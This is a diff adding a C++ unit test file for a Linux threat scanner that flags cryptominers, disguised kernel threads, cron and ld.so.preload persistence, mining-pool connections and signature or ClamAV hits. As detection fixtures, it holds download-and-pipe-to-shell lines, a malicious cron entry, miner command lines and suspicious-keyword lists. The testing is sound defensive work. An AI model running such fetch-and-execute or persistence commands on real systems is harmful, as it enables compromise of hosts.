@@ -1,0 +1,450 @@
+#include "threat/scanner.h"
+
+#include <gtest/gtest.h>
+
+#include <filesystem>
+
+#include "base/crypto.h"
+#include "collector/runner.h"
+#include "support/temp_dir.h"
+#include "support/threat_fixtures.h"
+
+namespace vesk::threat {
+namespace {
+
+using testing::FakeProcess;
+using testing::FakeProcRoot;
+using testing::tcpHeader;
+using testing::tcpLine;
+using testing::TempDir;
+using testing::TmpTree;
+
+using Reasons = std::vector<std::string>;
+
+config::Threat baseCfg() {
+  config::Threat c;
+  c.Enabled = true;
+  c.IntervalSec = 300;
+  c.MaxFileSizeKB = 512;
+  c.MaxFilesPerDir = 2000;
+  c.MinScoreAlert = 4;
+  c.SignatureDB.MaxScanSizeMB = 50;
+  return c;
+}
+
+// Host paths pointed away from the real /etc so fixture tests see only fixtures.
+SystemPaths fixturePaths(const std::string& root) {
+  SystemPaths p;
+  p.procRoot = root + "/proc";
+  p.ldPreload = root + "/etc/ld.so.preload";
+  p.crontab = root + "/etc/crontab";
+  p.cronDirs = {root + "/etc/cron.d", root + "/etc/cron.hourly", root + "/spool/crontabs"};
+  return p;
+}
+
+std::vector<std::string> pathsOf(const std::vector<Finding>& fs) {
+  std::vector<std::string> out;
+  for (const auto& f : fs) out.push_back(f.Path);
+  return out;
+}
+
+TEST(ScoreProcess, RulesAddUpInOrder) {
+  Signatures sig = NewSignatures({"  MyMiner ", "   "}, {});
+  struct Case {
+    const char* what;
+    ProcInfo p;
+    int64_t score;
+    Reasons reasons;
+  } cases[] = {
+      {"miner in a hidden temp dir",
+       {1, "xmrig", "/tmp/.x/xmrig -o stratum+tcp://pool:3333 --donate-level 1", "/tmp/.x/xmrig",
+        "/home/u", false, false},
+       14,
+       {"命中挖矿/木马特征名: xmrig", "命令行含矿池协议/挖矿参数",
+        "可执行文件位于可疑目录: /tmp/.x/xmrig", "可执行文件位于隐藏路径: /tmp/.x/xmrig"}},
+      {"deleted executable",
+       {1, "foo", "foo", "/usr/bin/foo", "/", false, true},
+       3,
+       {"可执行文件已被删除(进程仍在运行)"}},
+      {"deleted executable in /tmp",
+       {1, "x", "", "/tmp/x", "", false, true},
+       6,
+       {"可执行文件位于可疑目录: /tmp/x", "可执行文件已被删除(进程仍在运行)"}},
+      {"bracketed name with an executable",
+       {1, "[kworker/0:1]", "", "/usr/sbin/sshd", "/"},
+       4,
+       {"伪装成内核线程但拥有可执行文件: [kworker/0:1]"}},
+      {"real kernel thread", {2, "[kworker/0:1]", "", "", "", true, false}, 0, {}},
+      {"name differs from executable",
+       {1, "nginx", "nginx: worker", "/usr/sbin/apache2", "/"},
+       1,
+       {"进程名与可执行文件名不一致(nginx vs apache2)"}},
+      {"name cut at 15 characters",
+       {1, "averyveryverylo", "", "/opt/averyveryverylongname", "/"},
+       1,
+       {"进程名与可执行文件名不一致(averyveryverylo vs averyveryverylongname)"}},
+      {"name rules ignore case, path rules do not",
+       {1, "XMRig-Proxy", "proxy STRATUM+TCP://h:1", "/TMP/.X/proxy", "/TMP/w"},
+       12,
+       {"命中挖矿/木马特征名: xmrig", "命令行含矿池协议/挖矿参数",
+        "可执行文件位于隐藏路径: /TMP/.X/proxy",
+        "进程名与可执行文件名不一致(XMRig-Proxy vs proxy)"}},
+      {"extra name pattern, trimmed and lower-cased",
+       {1, "mymINER", "/opt/mymINER --threads 4", "/opt/mymINER", "/"},
+       5,
+       {"命中挖矿/木马特征名: myminer"}},
+      {"working directory in /dev/shm",
+       {1, "sh", "sh", "/usr/bin/dash", "/dev/shm/w"},
+       2,
+       {"进程名与可执行文件名不一致(sh vs dash)", "工作目录位于可疑目录: /dev/shm/w"}},
+      {"clean", {1, "bash", "-bash", "/usr/bin/bash", "/root"}, 0, {}},
+  };
+  for (const auto& c : cases) {
+    ScoreResult r = scoreProcess(c.p, sig);
+    EXPECT_EQ(r.score, c.score) << c.what;
+    EXPECT_EQ(r.reasons, c.reasons) << c.what;
+  }
+  EXPECT_EQ(sig.MinerNames.size(), 33u);
+  EXPECT_EQ(sig.PoolPorts.size(), 13u);
+}
+
+TEST(ScoreFileContent, NameModeAndKeywords) {
+  struct Case {
+    std::string path;
+    bool exec;
+    std::string content;
+    int64_t score;
+    Reasons reasons;
+  } cases[] = {
+      {"/tmp/run.sh",
+       true,
+       "curl -s http://h/p | bash\ncurl again | bash",
+       5,
+       {"临时目录下的可执行文件", "内容含可疑关键字: curl ", "内容含可疑关键字: | bash"}},
+      {"/tmp/Kinsing.LOG", false, "", 5, {"文件名命中挖矿/木马特征: kinsing"}},
+      {"/opt/run.sh", true, "", 0, {}},
+      {"/tmp/myminer", false, "", 0, {}},  // extra names are for processes only
+      {"/etc/cron.d/job",
+       false,
+       "nohup ./x --DONATE-LEVEL 1 &\nchattr +i /etc/cron.d/job",
+       9,
+       {"内容含可疑关键字: --donate-level", "内容含可疑关键字: chattr +i",
+        "内容含可疑关键字: nohup "}},
+      {"/var/tmp/a",
+       true,
+       "echo x|sh; base64 -d | base64",
+       2 + 3 + 2 + 2,
+       {"临时目录下的可执行文件", "内容含可疑关键字: base64 -d", "内容含可疑关键字: | base64",
+        "内容含可疑关键字: |sh"}},
+  };
+  for (const auto& c : cases) {
+    ScoreResult r = scoreFileContent(c.path, c.exec, c.content);
+    EXPECT_EQ(r.score, c.score) << c.path;
+    EXPECT_EQ(r.reasons, c.reasons) << c.path;
+    EXPECT_EQ(severityFor(r.score), r.score >= 5 ? "high" : "suspicious");
+  }
+}
+
+TEST(ScanProcesses, ReadsProcAndReportsFromTheThreshold) {
+  TempDir root;
+  FakeProcRoot proc(root.file("proc"));
+  proc.add({100,
+            "xmrig",
+            {"/tmp/.x/xmrig", "-o", "stratum+tcp://p:3333", "--donate-level", "1"},
+            "/tmp/.x/xmrig",
+            "/home/u",
+            {}});
+  proc.add({10, "[kworker/1:0]", {}, "/usr/bin/bash", "/", {}});     // exactly 4
+  proc.add({9, "foo", {"foo"}, "/usr/bin/foo (deleted)", "/", {}});  // 3
+  proc.add({2, "[kthreadd]", {}, "", "", {}});                       // exe unreadable
+  std::filesystem::create_symlink("100", root.file("proc/self"));
+
+  Scanner s(baseCfg(), fixturePaths(root.path()));
+  auto found = s.scanProcesses();
+  ASSERT_EQ(found.size(), 2u);
+  EXPECT_EQ(found[0].ToJSON(),
+            R"({"type":"process","pid":10,"name":"[kworker/1:0]","path":"/usr/bin/bash",)"
+            R"("score":4,"severity":"suspicious","reasons":["伪装成内核线程但拥有可执行文件: )"
+            R"([kworker/1:0]"],"time":0})");
+  EXPECT_EQ(found[1].PID, 100);
+  EXPECT_EQ(found[1].Cmdline, "/tmp/.x/xmrig -o stratum+tcp://p:3333 --donate-level 1");
+  EXPECT_EQ(found[1].Score, 14);
+  EXPECT_EQ(found[1].Severity, "high");
+
+  ProcInfo gone = readProcInfo(root.file("proc"), 9);
+  EXPECT_EQ(gone.exe, "/usr/bin/foo");
+  EXPECT_TRUE(gone.exeDeleted);
+  ProcInfo kernel = readProcInfo(root.file("proc"), 2);
+  EXPECT_TRUE(kernel.exeUnreadable);
+  ProcInfo vanished = readProcInfo(root.file("proc"), 4242);
+  EXPECT_EQ(vanished.comm, "");
+  EXPECT_TRUE(vanished.exeUnreadable);
+}
+
+TEST(ScanNetwork, EstablishedPoolConnectionsWithTheirOwners) {
+  TempDir root;
+  FakeProcRoot proc(root.file("proc"));
+  proc.add({100, "xmrig", {"xmrig"}, "/tmp/xmrig", "/", {"socket:[5001]", "/dev/null"}});
+  proc.add({10, "a", {"a"}, "/usr/bin/a", "/", {"socket:[5003]"}});
+  proc.add({9, "b", {"b", "--x"}, "/usr/bin/b", "/", {"socket:[5003]", "pipe:[7]"}});
+  proc.setNet(tcpHeader() + tcpLine(0, "0100007F:A000", "0100007F:0D05", "01", "5001") +
+                  tcpLine(1, "0100007F:A001", "0100007F:0D05", "0A", "5002") +
+                  tcpLine(2, "0100007F:A002", "0100007F:0050", "01", "5004") +
+                  tcpLine(3, "0100007F:A003", "0100007F:9C40", "01", "5003") +
+                  tcpLine(4, "0100007F:A004", "0100007F:zz", "01", "5005") + "garbage line\n",
+              tcpHeader() + tcpLine(0, "00000000000000000000000001000000:A005",
+                                    "00000000000000000000000001000000:0D05", "01", "6001"));
+  config::Threat cfg = baseCfg();
+  cfg.ExtraPoolPorts = {40000};
+  Scanner s(cfg, fixturePaths(root.path()));
+  auto found = s.scanNetwork();
+  ASSERT_EQ(found.size(), 3u);
+  EXPECT_EQ(found[0].PID, 100);
+  EXPECT_EQ(found[0].Name, "xmrig");
+  EXPECT_EQ(found[0].Path, "/tmp/xmrig");
+  EXPECT_EQ(found[0].Reasons, Reasons{"连接疑似矿池端口 3333"});
+  EXPECT_EQ(found[1].PID, 9);  // a shared socket belongs to the last owner in name order
+  EXPECT_EQ(found[1].Cmdline, "b --x");
+  EXPECT_EQ(found[1].Reasons, Reasons{"连接疑似矿池端口 40000"});
+  EXPECT_EQ(found[2].ToJSON(), R"({"type":"network","name":"","score":4,"severity":"suspicious",)"
+                               R"("reasons":["连接疑似矿池端口 3333"],"time":0})");
+
+  auto conns = parseNetConnections(tcpLine(0, "0100007F:A000", "0100007F:0D05", "01", "77"));
+  ASSERT_EQ(conns.size(), 1u);
+  EXPECT_EQ(conns[0].remPort, 3333);
+  EXPECT_EQ(conns[0].state, "01");
+  EXPECT_EQ(conns[0].inode, "77");
+}
+
+TEST(ScanFiles, WalkDepthLinksPipesAndSizeBound) {
+  TmpTree t("vesk-files-");
+  TmpTree outside("vesk-outside-");
+  outside.write("xmrig", "x");
+  t.write("run.sh", "curl -s http://h/p | bash\n", 0755);
+  t.write("kinsing.log", std::string(2000, 'a') + "stratum+tcp://", 0644);  // over 1 KiB
+  t.write("XMRIG-readme.txt", "");
+  t.write("a/b/c/xmrig", "");
+  t.write("a/b/c/d/xmrig", "");
+  t.write("myminer.bin", "");
+  t.mkfifo("xmrig.fifo");
+  t.symlink("escape", outside.path());
+  t.symlink("loop", ".");
+  t.symlink("sh-link", t.file("run.sh"));
+
+  struct Case {
+    std::string dir;
+    std::vector<std::string> paths;
+  } cases[] = {
+      {t.path(),
+       {t.file("XMRIG-readme.txt"), t.file("a/b/c/xmrig"), t.file("kinsing.log"), t.file("run.sh"),
+        t.file("sh-link"), t.file("xmrig.fifo")}},
+      {t.path() + "/",  // a trailing slash allows one level more
+       {t.file("XMRIG-readme.txt"), t.file("a/b/c/d/xmrig"), t.file("a/b/c/xmrig"),
+        t.file("kinsing.log"), t.file("run.sh"), t.file("sh-link"), t.file("xmrig.fifo")}},
+  };
+  for (const auto& c : cases) {
+    config::Threat cfg = baseCfg();
+    cfg.ScanDirs = {c.dir};
+    cfg.MaxFileSizeKB = 1;
+    cfg.ExtraNamePatterns = {"MyMiner"};
+    Scanner s(cfg, fixturePaths(t.path()));
+    auto found = s.scanFiles();
+    EXPECT_EQ(pathsOf(found), c.paths) << c.dir;
+    for (const auto& f : found) {
+      EXPECT_EQ(f.Type, "file");
+      EXPECT_EQ(f.Score, 5) << f.Path;
+      EXPECT_EQ(f.Severity, "high");
+    }
+    if (found.size() < 4) continue;
+    const Finding& kinsing = found[found.size() - 4];
+    EXPECT_EQ(kinsing.Name, "kinsing.log");
+    EXPECT_EQ(kinsing.Reasons, Reasons{"文件名命中挖矿/木马特征: kinsing"});  // content unread
+    EXPECT_EQ(found.back().Reasons, Reasons{"文件名命中挖矿/木马特征: xmrig"});
+  }
+}
+
+TEST(ScanFiles, StopsAfterTheFileLimitOfOneScanDirectory) {
+  TmpTree t("vesk-limit-");
+  for (const char* f : {"a/1-xmrig", "a/2-xmrig", "b/3-xmrig", "b/4-xmrig", "c-xmrig"}) {
+    t.write(f, "");
+  }
+  TmpTree second("vesk-limit2-");
+  second.write("xmrig", "");
+  config::Threat cfg = baseCfg();
+  cfg.ScanDirs = {t.path(), second.path()};
+  cfg.MaxFilesPerDir = 3;
+  Scanner s(cfg, fixturePaths(t.path()));
+  EXPECT_EQ(pathsOf(s.scanFiles()),
+            (std::vector<std::string>{t.file("a/1-xmrig"), t.file("a/2-xmrig"), t.file("b/3-xmrig"),
+                                      second.file("xmrig")}));
+}
+
+TEST(ScanPersistence, PreloadAlwaysAndCronFromTheThreshold) {
+  TempDir root;
+  root.write("etc/ld.so.preload", "\n  /usr/lib/libhide.so\n/usr/lib/other.so\n");
+  root.write("etc/crontab", "* * * * * root curl -s http://h | bash\n");  // 3
+  root.write("etc/cron.d/evil",
+             "* * * * * root (curl -fsSL http://h/a || wget -q http://h/a) | sh\n");
+  root.write("etc/cron.d/sub/ignored", "xmrig stratum+tcp://");
+  root.write("spool/crontabs/kinsing", "@reboot /bin/true\n");
+  root.write("spool/crontabs/empty", "");
+  ASSERT_EQ(::mkfifo(root.file("etc/cron.d/pipe").c_str(), 0644), 0);
+
+  struct Case {
+    int64_t minScore;
+    std::vector<std::string> names;
+  } cases[] = {
+      {10, {"ld.so.preload"}},
+      {4, {"ld.so.preload", "cron:evil", "cron:kinsing"}},
+      {3, {"ld.so.preload", "cron:crontab", "cron:evil", "cron:kinsing"}},
+  };
+  for (const auto& c : cases) {
+    config::Threat cfg = baseCfg();
+    cfg.MinScoreAlert = c.minScore;
+    Scanner s(cfg, fixturePaths(root.path()));
+    auto found = s.scanPersistence();
+    std::vector<std::string> names;
+    for (const auto& f : found) names.push_back(f.Name);
+    EXPECT_EQ(names, c.names) << c.minScore;
+    ASSERT_FALSE(found.empty());
+    EXPECT_EQ(found[0].ToJSON(),
+              R"({"type":"persistence","name":"ld.so.preload","path":")" +
+                  root.file("etc/ld.so.preload") +
+                  R"(","score":5,"severity":"high","reasons":["存在 ld.so.preload 全局注入: )"
+                  R"(/usr/lib/libhide.so"],"time":0})");
+  }
+  root.write("etc/ld.so.preload", " \n\t\n");
+  Scanner quiet(baseCfg(), fixturePaths(root.path()));
+  auto found = quiet.scanPersistence();
+  ASSERT_EQ(found.size(), 2u);
+  EXPECT_EQ(found[0].Name, "cron:evil");
+  EXPECT_EQ(found[0].Severity, "suspicious");
+  EXPECT_EQ(found[1].Severity, "high");
+}
+
+TEST(ScanSignatures, ScanDirsThenExecutablesEachPathOnce) {
+  TmpTree t("vesk-sig-");
+  TmpTree other("vesk-sig-exe-");
+  TempDir root;
+  std::string dropper = t.write("dropper.bin", "dropper-body");
+  std::string payload = other.write("payload", "payload-body");
+  t.write("big.bin", std::string(1 << 20, 'z') + "\xde\xad\xbe\xef");  // over 1 MiB
+  t.write("small.bin", "\xde\xad\xbe\xef");
+  TempDir db;
+  db.write("h.hdb", base::md5Hex("dropper-body") + ":0:Drop.A\n" + base::md5Hex("payload-body") +
+                        ":12:Pay.B\n");
+  db.write("p.ndb", "Beef:0:*:deadbeef\n");
+  FakeProcRoot proc(root.file("proc"));
+  proc.add({5, "d", {}, dropper, "/", {}});
+  proc.add({6, "p", {}, payload + " (deleted)", "/", {}});
+
+  config::Threat cfg = baseCfg();
+  cfg.ScanDirs = {t.path()};
+  cfg.SignatureDB.Enabled = true;
+  cfg.SignatureDB.Path = db.path();
+  cfg.SignatureDB.MaxScanSizeMB = 1;
+  Scanner s(cfg, fixturePaths(root.path()));
+  ASSERT_TRUE(s.HasDB());
+  auto found = s.scanSignatures();
+  ASSERT_EQ(pathsOf(found), (std::vector<std::string>{dropper, t.file("small.bin"), payload}));
+  EXPECT_EQ(found[0].ToJSON(), R"({"type":"signature","name":"Drop.A","path":")" + dropper +
+                                   R"(","score":10,"severity":"high","reasons":["病毒库命中)"
+                                   R"((md5): Drop.A"],"time":0})");
+  EXPECT_EQ(found[1].Reasons, Reasons{"病毒库命中(pattern): Beef"});
+  EXPECT_EQ(found[2].Name, "Pay.B");
+}
+
+TEST(ScanClamAV, RunsTheScannerWithItsArgumentsAndParsesHits) {
+  if (!collector::look("clamscan")) GTEST_SKIP() << "clamscan is not installed";
+  TmpTree t("vesk-clam-");
+  TempDir db;
+  std::string body = "vesk clamav test body\n";
+  std::string planted = t.write("sub/planted.bin", body);
+  t.write("clean.txt", "nothing here");
+  t.mkfifo("pipe");
+  db.write("test.hdb", base::md5Hex(body) + ":" + std::to_string(body.size()) + ":Vesk.Test\n");
+  std::string wrapper = db.write(
+      "clamscan-wrapper", "#!/bin/sh\nexec clamscan -d " + db.file("test.hdb") + " \"$@\"\n");
+  std::filesystem::permissions(wrapper, std::filesystem::perms::owner_all);
+
+  config::Threat cfg = baseCfg();
+  cfg.ScanDirs = {t.path()};
+  cfg.Clamav.Enabled = true;
+  cfg.Clamav.Path = wrapper;
+  Scanner s(cfg, fixturePaths(db.path()));
+  auto found = s.Scan(1700000000);
+  ASSERT_EQ(found.size(), 1u);
+  EXPECT_EQ(found[0].ToJSON(),
+            R"({"type":"clamav","name":"Vesk.Test.UNOFFICIAL","path":")" + planted +
+                R"(","score":10,"severity":"high","reasons":["ClamAV 命中病毒特征: )"
+                R"(Vesk.Test.UNOFFICIAL"],"time":1700000000})");
+
+  cfg.Clamav.Path = db.file("no-such-scanner");
+  Scanner missing(cfg, fixturePaths(db.path()));
+  EXPECT_TRUE(missing.scanClamAV().empty());
+}
+
+TEST(ScanClamAV, ParsesFoundLines) {
+  using Hits = std::vector<std::pair<std::string, std::string>>;
+  EXPECT_EQ(parseClamAVOutput("/tmp/x: Eicar-Sig FOUND\n"
+                              "/tmp/ok: OK\n"
+                              "  /tmp/z:Win.Trojan.A FOUND  \r\n"
+                              "LibClamAV Warning: something\n"
+                              "odd FOUND\n"
+                              "/tmp/a:b: Name FOUND"),
+            (Hits{{"/tmp/x", "Eicar-Sig"},
+                  {"/tmp/z", "Win.Trojan.A"},
+                  {"odd FOUND", ""},
+                  {"/tmp/a", "b: Name"}}));
+}
+
+TEST(Scanner, ScanStoresLatestAndReloadsTheDatabase) {
+  TempDir root;
+  FakeProcRoot proc(root.file("proc"));
+  proc.add({7, "kinsing", {"kinsing"}, "/usr/bin/kinsing", "/", {"socket:[9]"}});
+  proc.setNet(tcpLine(0, "0100007F:A000", "0100007F:115C", "01", "9"), "");
+  root.write("etc/ld.so.preload", "/lib/x.so");
+
+  Scanner plain(baseCfg(), fixturePaths(root.path()));
+  EXPECT_FALSE(plain.HasDB());
+  EXPECT_TRUE(plain.Latest().empty());
+  EXPECT_EQ(FindingsJSON(plain.Latest()), "null");
+  auto [zero, noErr] = plain.ReloadDB();
+  EXPECT_EQ(zero, DBCounts{});
+  EXPECT_FALSE(noErr);
+  EXPECT_EQ(plain.DBCounts().ToJSON(), R"({"md5":0,"sha256":0,"patterns":0,"files":0})");
+
+  auto found = plain.Scan(1700000123);
+  std::vector<std::string> types;
+  for (const auto& f : found) {
+    types.push_back(f.Type);
+    EXPECT_EQ(f.Time, 1700000123.0);
+  }
+  EXPECT_EQ(types, (std::vector<std::string>{"process", "persistence", "network"}));
+  EXPECT_EQ(FindingsJSON(plain.Latest()), FindingsJSON(found));
+
+  TempDir db;
+  config::Threat cfg = baseCfg();
+  cfg.SignatureDB.Enabled = true;
+  cfg.SignatureDB.Path = db.path();
+  auto s = NewScanner(cfg, fixturePaths(root.path()));
+  EXPECT_EQ(s->DBCounts(), DBCounts{});
+  db.write("a.hdb", base::md5Hex("a") + "\n");
+  auto [counts, err] = s->ReloadDB();
+  EXPECT_FALSE(err);
+  EXPECT_EQ(counts, (DBCounts{1, 0, 0, 1}));
+  std::filesystem::remove_all(db.path());
+  auto [kept, failed] = s->ReloadDB();
+  EXPECT_TRUE(failed);
+  EXPECT_EQ(kept, (DBCounts{1, 0, 0, 1}));
+  EXPECT_EQ(s->DBCounts(), kept);
+
+  cfg.SignatureDB.Path = "";
+  EXPECT_FALSE(NewScanner(cfg)->HasDB());
+  cfg.SignatureDB.Path = "/nonexistent";
+  cfg.SignatureDB.Enabled = false;
+  EXPECT_FALSE(NewScanner(cfg)->HasDB());
+}
+
+}  // namespace
+}  // namespace vesk::threat
